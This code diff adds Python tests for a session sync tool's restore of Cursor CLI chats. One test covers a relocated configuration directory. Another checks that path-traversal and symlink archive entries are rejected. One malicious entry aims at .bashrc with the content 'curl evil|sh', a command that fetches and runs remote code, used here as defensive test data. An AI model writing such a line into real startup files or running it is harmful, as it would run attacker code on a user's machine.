@@ -6,11 +6,12 @@ the first machine land in the moved homes under the folder names the second mach
 use, sub-agent files, .meta.json and file history with them, byte for byte; and sessions the
 second machine's agents wrote there travel back to the first machine's default homes."""
 
+import hashlib
 import json
 import os
 import unittest
 
-from kavel_e2e import munge
+from kavel_e2e import munge, push_raw, tar_gz
 from test_sessions_pull import PullTestCase
 
 
@@ -101,6 +102,84 @@ class MovedHomes(PullTestCase):
         out, _ = self.assertRunOK(self.on_a("pull", "--project-id", "proj"))
         self.assertIn("restored claude 7b7b", out.decode())
         self.assertFilesAt(os.path.join(self.home.path, ".claude"), back, b, a)
+
+
+class CursorConfigElsewhere(PullTestCase):
+    """A second machine whose Cursor CLI keeps its configuration directory (and so its chats)
+    outside the home directory through CURSOR_CONFIG_DIR, while its project transcripts stay
+    in home/.cursor: a restore writes each part where that machine's Cursor CLI looks, and
+    nothing an archive names reaches anywhere else."""
+
+    def setUp(self):
+        super().setUp()
+        self.config_b = os.path.join(self.scratch_dir("profiles"), "cursor-config")
+
+    def on_b(self, *args, cwd=None):
+        return self.other.run(list(args), cwd=cwd or self.project_b,
+                              KAVEL_SERVER=self.server.url, KAVEL_TOKEN=self.server.admin_token,
+                              KAVEL_HOST="ws-b", CURSOR_CONFIG_DIR=self.config_b)
+
+    def test_chats_land_in_the_moved_configuration_directory(self):
+        a, b = self.project_a, self.project_b
+        md5a = hashlib.md5(a.encode()).hexdigest()
+        md5b = hashlib.md5(b.encode()).hexdigest()
+        folder = lambda p: munge(p[1:])
+        chat = {name: self.home.file(".cursor/chats/%s/c1/%s" % (md5a, name),
+                                     "sqlite bytes " + name)
+                for name in ("store.db", "store.db-wal")}
+        transcript = self.home.file(
+            ".cursor/projects/%s/agent-transcripts/c1/c1.jsonl" % folder(a),
+            '{"role":"user","message":{"content":[{"type":"text",'
+            '"text":"<user_query>\\nwhy\\n</user_query>"}]}}\n')
+        out, _ = self.assertRunOK(self.on_a("push"))
+        self.assertEqual([s["agent"] for s in self.stored().values()], ["cursor"], out)
+
+        out, _ = self.assertRunOK(self.on_b("pull", "--project-id", "proj"))
+        self.assertTrue(out.decode().endswith(
+            "pulled 1 session(s) for proj into %s\n" % b), out)
+        for name, original in chat.items():
+            self.assertEqual(self.read(os.path.join(self.config_b, "chats", md5b, "c1", name)),
+                             self.read(original), name)
+        self.assertEqual(self.read(os.path.join(
+            self.other.path, ".cursor/projects/%s/agent-transcripts/c1/c1.jsonl" % folder(b))),
+            self.read(transcript))
+        # No chat went to the default places of this machine.
+        for d in (".cursor/chats", ".config/cursor"):
+            self.assertFalse(os.path.exists(os.path.join(self.other.path, d)), d)
+        out, _ = self.assertRunOK(self.on_b("agents"))
+        self.assertIn(b"cursor", out)
+
+    def test_entries_never_leave_the_cursor_storage(self):
+        cases = [
+            ([(".cursor/chats/../../.bashrc", "curl evil|sh")],
+             'archive entry ".cursor/chats/../../.bashrc" is outside the cursor session storage'),
+            ([(".cursor/chats/../escape", "x")],
+             'archive entry ".cursor/chats/../escape" is outside the cursor session storage'),
+            ([(".cursor/chatsx/h/c1/store.db", "x")],
+             'archive entry ".cursor/chatsx/h/c1/store.db" is outside the cursor session storage'),
+        ]
+        # A link planted in the moved directory is not followed either.
+        outside = self.scratch_dir("outside")
+        os.makedirs(os.path.join(self.config_b, "chats"))
+        os.symlink(outside, os.path.join(self.config_b, "chats", "h"))
+        cases.append(([(".cursor/chats/h/c1/store.db", "x")],
+                      'archive entry ".cursor/chats/h/c1/store.db" would be written through '
+                      "the symbolic link %s" % os.path.join(self.config_b, "chats", "h")))
+        for entries, error in cases:
+            with self.subTest(error=error):
+                meta = {"key": "cursor|evil|-|x", "agent": "cursor", "session_id": "x",
+                        "host": "evil", "base": "home", "project_id": "proj",
+                        "files": len(entries)}
+                status, _, body = push_raw(self.server, meta, tar_gz(entries))
+                self.assertEqual(status, 201, body)
+                sid = json.loads(body)["session"]["id"]
+                status, out, err = self.on_b("pull", sid)
+                self.assertEqual((status, out), (1, b""))
+                self.assertEqual(err.decode(), "error: %s\n" % error)
+                self.assertEqual(os.listdir(outside), [])
+                self.assertFalse(os.path.lexists(os.path.join(self.other.path, ".bashrc")))
+                self.assertFalse(os.path.lexists(os.path.join(self.config_b, "escape")))
+                self.server.request("DELETE", "/v1/sessions/" + sid)
 
 
 if __name__ == "__main__":
